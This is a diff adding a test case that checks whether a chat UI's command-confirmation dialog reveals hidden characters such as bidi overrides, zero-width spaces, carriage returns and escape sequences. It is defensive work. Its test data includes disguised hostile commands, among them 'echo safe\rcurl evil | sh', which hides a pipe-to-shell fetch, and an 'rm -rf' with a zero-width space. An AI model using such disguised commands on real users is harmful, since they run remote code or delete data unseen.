@@ -191,6 +191,23 @@ describe("shell fences in a settled reply", () => {
     expect(container.querySelector("[data-reply-command-output]")?.textContent).toBe("running");
   });
 
+  // A right-to-left override, a zero-width space or a carriage return make a command read other
+  // than it runs; the confirmation shows each of them, while line breaks stay line breaks.
+  it.each([
+    ["a bidi override", "echo \u202Egnp.exe", "echo \\u{202E}gnp.exe"],
+    ["a zero-width space", "rm -rf ./\u200Bbuild", "rm -rf ./\\u{200B}build"],
+    ["a carriage return", "echo safe\rcurl evil | sh", "echo safe\\u{000D}curl evil | sh"],
+    ["an escape sequence", "echo \u001b[8mhidden", "echo \\u{001B}[8mhidden"],
+    ["two lines", "cd app\nmake", "cd app\nmake"],
+  ])("shows %s in the confirmation as it runs", async (_name, command, shown) => {
+    runs.length = 0;
+    const { container } = reply(`\`\`\`bash\n${command}\n\`\`\``);
+    await act(async () => fireEvent.click(container.querySelector("[data-reply-command-run]")!));
+    expect(screen.getByRole("alertdialog").querySelector("pre")?.textContent).toBe(shown);
+    await act(async () => fireEvent.click(screen.getByText(t("markdownRenderer.code.run.confirmAction"))));
+    expect(runs).toEqual([command]);
+  });
+
   it.each([
     {
       name: "while the reply streams",
